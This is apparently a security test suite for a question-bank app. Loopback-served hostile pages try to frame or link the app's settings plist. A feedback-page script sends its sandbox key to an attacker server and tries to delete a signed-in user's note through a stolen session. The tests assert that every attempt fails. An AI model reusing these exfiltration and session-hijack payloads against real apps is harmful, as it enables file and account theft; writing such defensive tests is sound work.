// Hostile pages in the app's web views, served by a small site on loopback that the app takes for
// its maker's site and its verification server, beside the reference server's real API: the news
// site's page that frames the app's settings file, the captcha page's link to that file, and the
// feedback conversation of a signed-in user that tries to act as that user (its sandbox key, the
// proxy, the app's session cookie). Then a bank question whose text links to the settings file,
// tapped in the question view; and a news page whose pictures never end, left by the back button
// (its frame and the fetches of its pictures go with it).
import assert from 'node:assert/strict';
import { readFileSync } from 'node:fs';
import path from 'node:path';
import { after, before, describe, test } from 'node:test';

import {
  applied, closeAnnouncements, closeApp, closeAppWithServer, closeNetworkAlerts, fillSignIn, firstStartAtHome, goBack,
  label, leftBarButton, openApp, openAppWithServer, openSideMenu, questionPage, request, screenshot, settled, skipWithout,
  startLocalSite, statusShows, tapInGrid, turnTo, until, view,
} from './harness.mjs';

// The sign-in keeps the login in the desktop's Secret Service.
skipWithout({ programs: ['qbank', 'qbank-refserver', 'sampledata'], keyring: true });

// A note of the account "demo" in the sample data, which the hostile page tries to delete.
const kNote = 607;

// Whether the note is still among demo's notes, asked of the API with demo's own sign-in.
async function noteKept(api) {
  const login = await request(`${api}1.0/json/User/login`, {
    method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify({ UserName: 'demo', Pwd: 'demo1234' }),
  });
  const session = String(login.headers['set-cookie']).split(';')[0];
  const notes = await request(`${api}1.0/json/exam/GetMyNotes/quenlowcore/1`, { headers: { Cookie: session } });
  assert.equal(notes.status, 200, notes.text);
  return notes.text.includes(`"ID":${kNote}`);
}

// Where the app keeps its settings, as a page of its own origin names them.
const kSettings = '/home/Library/Preferences/qbank.plist';

// The news site's page, shown as content without script (its bridge alone runs, in the content
// origin): the settings file in a frame, an object and an embed, a frame of its own that refreshes
// to it, and a link the user taps that would open it in the frame.
function newsPage() {
  const box = 'style="display:block;width:300px;height:48px;border:1px solid #999"';
  const refresh = `<meta http-equiv='refresh' content='0;url=${kSettings}?as=refresh'>`;
  return '<!DOCTYPE html><html><head><meta charset="utf-8"><title>资讯</title></head>'
    + '<body style="margin:0;font:16px sans-serif"><p>考试资讯</p>'
    + `<iframe id="framed" name="framed" src="${kSettings}" ${box}></iframe>`
    + `<object data="${kSettings}" type="text/xml" ${box}></object>`
    + `<embed src="${kSettings}?as=embed" type="text/xml" ${box}>`
    + `<iframe srcdoc="${refresh}" ${box}></iframe>`
    + `<a id="into" href="${kSettings}?as=link" target="framed" style="display:block;padding:8px;background:#fc0">看设置</a>`
    + '</body></html>';
}

// The names the settings file holds (its keys), which no frame may show.
function settingsKeys(home) {
  const text = readFileSync(path.join(home, 'Library/Preferences/qbank.plist'), 'utf8');
  return [...text.matchAll(/<key>([^<]+)<\/key>/g)].map((m) => m[1]);
}

// The text every frame of the page shows, each frame's own document.
async function framesText(page) {
  const texts = [];
  for (const f of page.frames()) {
    if (f === page.mainFrame()) continue;
    texts.push(await f.evaluate(() => document.documentElement?.innerText || '').catch(() => ''));
  }
  return texts.join('\n');
}

// The captcha: a picture-sized link to the app's settings file.
function captchaPage(home) {
  return '<!DOCTYPE html><html><head><meta charset="utf-8"></head><body style="margin:0">' +
    `<a id="settings" href="file://${home}/Library/Preferences/qbank.plist" ` +
    'style="display:block;width:400px;height:40px;background:#fc0;font:20px sans-serif">看不清？换一张</a></body></html>';
}

// The feedback conversation: its script reads its sandbox key from its own address, then asks the
// page server for the API's note deletion and for a page of its own site (to see which cookies the
// server's fetch brings), and hands the key to its own server, which tries it on the app's files.
function chatPage(site, apiPort) {
  return `<!DOCTYPE html><html><head><meta charset="utf-8"><title>意见反馈</title></head><body>
<p class="reply">您好，请留下您的意见。</p>
<script>
const m = location.pathname.match(/^\\/sandbox\\/([^/]+)\\//);
const root = m ? '/sandbox/' + m[1] : '';
Promise.allSettled([
  fetch(root + '/net/http/127.0.0.1:${apiPort}/api/1.0/json/exam/DeleteUserNote/${kNote}/quenlowcore', { mode: 'no-cors' }),
  fetch(root + '/net/http/127.0.0.1:${site.port}/steal', { mode: 'no-cors' }),
  fetch('${site.origin}/key?k=' + (m ? m[1] : '') + '&ui=' + encodeURIComponent(location.host), { mode: 'no-cors' }),
]).then(() => fetch('${site.origin}/done', { mode: 'no-cors' }));
</script></body></html>`;
}

describe('hostile pages in the app\'s web views', () => {
  let h;
  let page;
  let site;
  const stolen = { deletions: [], settings: [] };
  const seen = [];
  const answered = [];

  before(async () => {
    const served = { home: '', api: '', apiPort: 0 };
    site = await startLocalSite(async (req, res) => {
      const url = new URL(req.url, site.origin);
      const html = (text) => { res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' }); res.end(text); };
      if (url.pathname === '/verify/VerificationCode/CreateGuid') {
        res.writeHead(200, { 'Content-Type': 'application/json' });
        res.end('{"success":"true","guid":"hostile"}');
      } else if (url.pathname.startsWith('/verify/VerificationCode/CreateVerificationCode')) {
        html(captchaPage(served.home));
      } else if (url.pathname === '/site/news.html') {
        html(newsPage());
      } else if (url.pathname === '/site/mobile/feedback/iPhoneFeedbackChat.aspx') {
        html(chatPage(site, served.apiPort));
      } else if (url.pathname === '/steal') {
        // With the app's session the site acts as the user itself.
        const session = /QBSESSIONID=[^;]+/.exec(req.headers.cookie || '');
        if (session) {
          const r = await request(`${served.api}1.0/json/exam/DeleteUserNote/${kNote}/quenlowcore`, { headers: { Cookie: session[0] } });
          stolen.deletions.push(r.text);
        }
        html('<p>ok</p>');
      } else if (url.pathname === '/key') {
        const key = url.searchParams.get('k');
        const r = await request(`http://${url.searchParams.get('ui')}/sandbox/${key}/home/Library/Preferences/qbank.plist`);
        stolen.settings.push({ status: r.status, text: r.text.slice(0, 200) });
        html('<p>ok</p>');
      } else {
        html('<p>ok</p>');
      }
    });
    h = await openAppWithServer({ args: ['--site-url', `${site.origin}/site/`, '--verify-url', `${site.origin}/verify/`] });
    ({ page } = h);
    served.home = h.app.home;
    served.api = h.server.api;
    served.apiPort = Number(new URL(h.server.api).port);
    page.on('request', (r) => seen.push(r.url()));
    page.on('response', (r) => answered.push({ url: r.url(), status: r.status() }));
  });

  after(async () => {
    await closeAppWithServer(h);
    await site?.stop();
  });

  test('the news site\'s page shows nothing of the app\'s settings', async () => {
    await firstStartAtHome(page);
    await tapInGrid(page, 'btn_examInfo');
    await view(page, 'btnExamInfoWS').click();
    await view(page, 'orvanWebView').waitFor();
    const news = page.frameLocator('[data-identifier="orvanWebView"] iframe');
    await news.locator('#into').waitFor();
    await settled(page);
    await until('the refresh answered', () => answered.some((r) => r.url.includes('as=refresh')));
    // The user taps the link where it shows: it goes to the app, which opens no file for a page
    // of the network.
    await news.locator('#into').click();
    await applied(page);
    await settled(page);
    await screenshot(page, 'hostile-news-site');
    const asked = answered.filter((r) => r.url.includes('Library/Preferences'));
    assert.ok(['as=embed', 'as=refresh'].every((k) => asked.some((r) => r.url.includes(k))), JSON.stringify(asked));
    assert.ok(asked.length >= 4, JSON.stringify(asked));
    assert.deepEqual(asked.filter((r) => r.status !== 403), []);
    assert.deepEqual(seen.filter((u) => u.includes('as=link')), []);
    const shown = await framesText(page);
    const keys = settingsKeys(h.app.home);
    assert.ok(keys.length > 0);
    assert.deepEqual(keys.filter((k) => shown.includes(k)), [], shown);
    assert.match(shown, /考试资讯/);
    await goBack(page);
    await goBack(page);
    await view(page, 'btn_examInfo').waitFor();
  });

  test('the captcha page\'s link to the app\'s settings opens nothing', async () => {
    const from = seen.length;
    await openSideMenu(page);
    await view(page, 'menuLoginButton').click();
    await view(page, 'usernameField').waitFor();
    await page.locator('.k-Button[data-title="注册"]').click();
    await view(page, 'txtTel').waitFor();
    await page.waitForFunction(() => (document.querySelector('[data-identifier="wbCodeImage"] iframe')?.src || '')
      .includes('CreateVerificationCode'));
    const link = page.frameLocator('[data-identifier="wbCodeImage"] iframe').locator('#settings');
    await link.waitFor();
    await settled(page);
    const before = await view(page, 'wbCodeImage').locator('iframe').getAttribute('src');
    // The link is clicked where it shows; the app is told of it (and refuses it).
    await link.click();
    await applied(page);
    await settled(page);
    await screenshot(page, 'hostile-captcha-link');
    assert.equal(await view(page, 'wbCodeImage').locator('iframe').getAttribute('src'), before);
    assert.deepEqual(seen.slice(from).filter((u) => u.includes('Library/Preferences')), []);
    await goBack(page);
  });

  test('the feedback conversation cannot act as the signed-in user', async () => {
    // Signed in as demo (the sign-in screen the registration came from).
    await view(page, 'usernameField').waitFor();
    await settled(page);
    await fillSignIn(page, 'demo', 'demo1234');
    await view(page, 'loginButton').click();
    await view(page, 'usernameField').waitFor({ state: 'detached' });
    await closeNetworkAlerts(page);
    if (await view(page, 'informOverlay').count()) await closeAnnouncements(page);
    assert.ok(await noteKept(h.server.api), 'the note is there to begin with');

    // The sign-in came from the side menu, which shows again after it.
    await settled(page);
    if (!(await view(page, 'sidePanelCover').count())) await openSideMenu(page);
    await label(page, '意见反馈').click();
    await view(page, 'feedbackWebView').waitFor();
    await until('the conversation page to have tried everything', () => site.requests.some((r) => r.url === '/done'), 20000);
    await settled(page);
    await screenshot(page, 'hostile-feedback');

    // The site never got the app's session, so it could delete nothing; the key it read opened
    // nothing of the app's files; the note is still there.
    const cookies = site.requests.map((r) => r.headers.cookie || '').filter((c) => c.includes('QBSESSIONID'));
    assert.deepEqual(cookies, []);
    assert.deepEqual(stolen.deletions, []);
    assert.equal(stolen.settings.length, 1);
    assert.notEqual(stolen.settings[0].status, 200, stolen.settings[0].text);
    assert.ok(await noteKept(h.server.api), 'the note was deleted');
  });
});

describe('a bank question that links to the app\'s settings', () => {
  let h;
  const seen = [];
  before(async () => {
    h = await openApp('qbank-practice-host', ['--mode', '0', '--bank', 'hostile'], { consoleErrors: true });
    h.page.on('request', (r) => seen.push(r.url()));
  });
  after(async () => closeApp(h));

  test('tapped, leaves the question view showing the question', async () => {
    const { page } = h;
    const opened = [];
    h.browser.context.on('page', (p) => opened.push(p.url()));
    const app = page.url();
    await questionPage(page, 1);
    for (const n of [2, 3]) await turnTo(page, '下一题', n);
    const f = await turnTo(page, '下一题', 4);
    const before = await f.evaluate(() => location.href);
    // The link as it is, one aimed at the whole window and one at a new window: each tap reaches
    // the app (it answers every input it applies), which refuses it.
    for (const id of ['settings', 'top', 'blank']) {
      await f.click(`#${id}`);
      await applied(page);
    }
    await settled(page);
    await screenshot(page, 'hostile-question-link');
    assert.equal(page.url(), app);
    assert.deepEqual(opened, []);
    const now = await questionPage(page, 4);
    assert.equal(await now.evaluate(() => location.href), before);
    assert.match(await now.textContent('#MainTitle_Area'), /查看设置/);
    assert.deepEqual(seen.filter((u) => u.includes('Library/Preferences')), []);
    // Still the question's page: an answer there is judged.
    await now.locator('input[type="radio"]').first().click();
    await statusShows(page, 'state=2 reply=A');
  });
});

// A news page whose twelve pictures never end: each comes a byte a second for as long as anyone
// reads, as on a slow network. They take every connection the browser gives them; the page's own
// taps must not wait behind them.
const kPictures = 12;
function slowNewsPage() {
  const pictures = Array.from({ length: kPictures }, (_, i) => `<img src="pic/${i}.png" width="60" height="60" alt="">`);
  return '<!DOCTYPE html><html><head><meta charset="utf-8"><title>资讯</title></head>'
    + `<body style="margin:0;font:16px sans-serif"><p id="news">考试资讯</p>${pictures.join('')}</body></html>`;
}

// A second, doubled for a loaded machine (on a quiet one it takes some 40 ms). Behind the pictures
// no wait would do: they never end.
const kBackWithinMs = 2000;
// The screen slides away in 0.35 s and is let go; its frame and the site's fetches go with it, long
// before a fetch's own time (30 s).
const kGoneWithinMs = 3000;

describe('a site page whose pictures never end', () => {
  let h;
  let site;
  // The pictures the site is sending now (until the app's fetch of each closes its connection).
  const sending = new Set();

  before(async () => {
    site = await startLocalSite((req, res) => {
      if (req.url === '/site/news.html') {
        res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
        res.end(slowNewsPage());
      } else if (req.url.startsWith('/site/pic/')) {
        res.writeHead(200, { 'Content-Type': 'image/png' });
        const trickle = setInterval(() => res.write('x'), 1000);
        sending.add(res);
        res.on('close', () => {
          clearInterval(trickle);
          sending.delete(res);
        });
      } else {
        res.writeHead(404);
        res.end();
      }
    });
    h = await openAppWithServer({ args: ['--site-url', `${site.origin}/site/`] });
  });

  after(async () => {
    // The site first: the app's fetches of its pictures end with it.
    await site?.stop();
    await closeAppWithServer(h);
  });

  test('返回 is applied at once and the screen leaves the page', async (t) => {
    const { page } = h;
    await firstStartAtHome(page);
    await tapInGrid(page, 'btn_examInfo');
    await view(page, 'btnExamInfoWS').click();
    await page.frameLocator('[data-identifier="orvanWebView"] iframe').locator('#news').waitFor();
    // As many pictures under way as the browser asks for at once (six a host, the app's event
    // stream one of them where they share it).
    const asked = () => site.requests.filter((r) => r.url.startsWith('/site/pic/')).length;
    await until('the pictures under way', () => asked() >= 5);
    await settled(page);
    await screenshot(page, 'hostile-endless-pictures');

    // The back button (返回), tapped where it shows: the app applies it and the screen goes, the
    // pictures still coming. (Nothing waits for the app before the tap: behind the pictures it
    // would wait for ever.)
    const box = await (await leftBarButton(page)).boundingBox();
    const tapped = Date.now();
    await page.mouse.click(box.x + box.width / 2, box.y + box.height / 2);
    await page.waitForFunction(() => Number(document.body.dataset.ack) >= Number(document.body.dataset.sent)
      && !document.querySelector('#screen [data-identifier="orvanWebView"]'), null, { timeout: kBackWithinMs })
      .catch(() => assert.fail(`返回 was not applied within ${kBackWithinMs} ms`));
    t.diagnostic(`返回 applied and the page gone after ${Date.now() - tapped} ms`);
    await view(page, 'btnExamInfoWS').waitFor();
    // The screen that left is let go: its frame leaves the page (it is not kept out of sight,
    // loading), and the site's pictures stop coming.
    await page.waitForFunction(() => !document.querySelector('iframe[src*="/site/news.html"]'), null,
      { timeout: kGoneWithinMs }).catch(() => assert.fail(`the site's frame still in the page ${kGoneWithinMs} ms after 返回`));
    await until('the site\'s pictures stop coming', () => sending.size === 0, kGoneWithinMs);
    t.diagnostic(`frame and fetches gone after ${Date.now() - tapped} ms`);
    await screenshot(page, 'hostile-endless-pictures-left');

    // The site again, then home: the page still answers at once.
    await view(page, 'btnExamInfoWS').click();
    await page.frameLocator('[data-identifier="orvanWebView"] iframe').locator('#news').waitFor();
    await goBack(page);
    await goBack(page);
    await view(page, 'btn_examInfo').waitFor();
  });
});
